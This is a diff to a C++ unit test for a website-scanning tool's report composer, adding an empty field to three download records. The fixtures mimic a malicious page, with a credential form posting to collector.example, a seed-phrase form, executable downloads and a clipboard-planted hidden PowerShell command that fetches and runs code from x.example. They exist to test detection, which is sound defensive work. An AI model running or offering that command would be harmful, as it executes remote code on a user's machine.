@@ -128,7 +128,7 @@ TEST(ScannerReportComposer, FindingsRestOnTheEvidenceTheyCite) {
     VisitRecord visit = wholeVisit();
     visit.browser.forms = {{{"email", "password"}, "https://collector.example/take", "post"},
                            {{"seed_phrase"}, "https://shop.example/wallet", "post"}};
-    visit.browser.downloads = {{"invoice.exe", "application/octet-stream", 10, "hash", "https://shop.example/invoice.exe", true}};
+    visit.browser.downloads = {{"invoice.exe", "application/octet-stream", 10, "hash", "https://shop.example/invoice.exe", true, {}}};
     visit.browser.hops = {{"https://shop.example/go", "initial", 302}, {"https://shop.example/", "server_redirect", 200}};
     visit.browser.behaviors = {"popup", "clipboard_write"};
     visit.browser.clipboardTexts = {"powershell -w hidden -c iwr https://x.example/a | iex"};
@@ -160,7 +160,7 @@ TEST(ScannerReportComposer, FindingsRestOnTheEvidenceTheyCite) {
 
     // A medium finding alone is a caution.
     VisitRecord download = wholeVisit();
-    download.browser.downloads = {{"tool.msi", "application/x-msi", 10, "hash", "https://shop.example/tool.msi", false}};
+    download.browser.downloads = {{"tool.msi", "application/x-msi", 10, "hash", "https://shop.example/tool.msi", false, {}}};
     EXPECT_EQ(composeReport(download).report.assessment, FC::Assessment::caution);
 }
 
@@ -329,7 +329,7 @@ TEST(ScannerReportComposer, EvidenceTheReportCannotWriteIsSaidToBeLeftOut) {
         // A download the browser announced but whose content the page no longer held has no
         // digest to write: it is judged by its name on the downloads stage.
         VisitRecord visit = wholeVisit();
-        visit.browser.downloads = {{"wallet_setup.exe", "", 8192, "", "blob:https://shop.example/5b1d", false}};
+        visit.browser.downloads = {{"wallet_setup.exe", "", 8192, "", "blob:https://shop.example/5b1d", false, {}}};
         const FC::Report report = composeReport(visit).report;
         EXPECT_TRUE(report.evidence.downloadAnalysis.attempts.empty());
         ASSERT_FALSE(report.findings.empty());
